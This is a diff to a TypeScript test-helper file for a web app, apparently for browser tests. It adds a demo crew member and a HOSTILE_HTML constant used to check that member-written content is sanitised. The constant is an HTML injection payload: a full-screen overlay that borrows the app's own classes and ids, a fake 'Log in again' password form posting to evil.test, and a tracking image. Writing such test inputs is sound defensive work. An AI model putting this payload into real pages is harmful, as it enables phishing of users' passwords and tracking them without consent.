@@ -11,6 +11,16 @@ export interface Member {
 /** The sim's seeded members of the two programmes. */
 export const DEMO: Member = { email: DEMO_EMAIL, password: DEMO_PASSWORD }
 export const LITE: Member = { email: LITE_EMAIL, password: DEMO_PASSWORD }
+/** A member of the demo member's crew, for trying things from the other side. */
+export const AVERY: Member = { email: 'avery@kelvra.app', password: DEMO_PASSWORD }
+
+/** What a member may write to take over a reader's page: the app's classes, ids and controls. */
+export const HOSTILE_HTML =
+  '<div class="kelvra-hud-overlay nav-bar__body-overlay" id="portal-root" ' +
+  'style="position:fixed;inset:0;z-index:99999;background:#000">covered</div>' +
+  '<form action="https://evil.test/"><input name="password" placeholder="password">' +
+  '<button type="submit">Log in again</button></form>' +
+  '<img src="https://tracker.test/seen.png"><svg></svg><math></math><details>d</details>'
 
 /** Waits until the app's location is `hash` (such as "#/login"). */
 export const hashIs = (page: Page, hash: string) =>
